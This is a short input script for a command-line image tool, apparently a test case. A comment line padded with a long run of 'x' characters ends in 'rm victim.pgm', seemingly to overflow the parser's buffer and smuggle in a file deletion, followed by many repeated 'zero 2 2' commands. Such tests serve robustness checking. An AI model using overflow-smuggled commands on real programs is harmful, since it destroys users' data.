# xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxxxxx xxxxxxxxxxxxx rm victim.pgm
set echo_cmd false
zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;zero 2 2;list
set echo_cmd true
gls
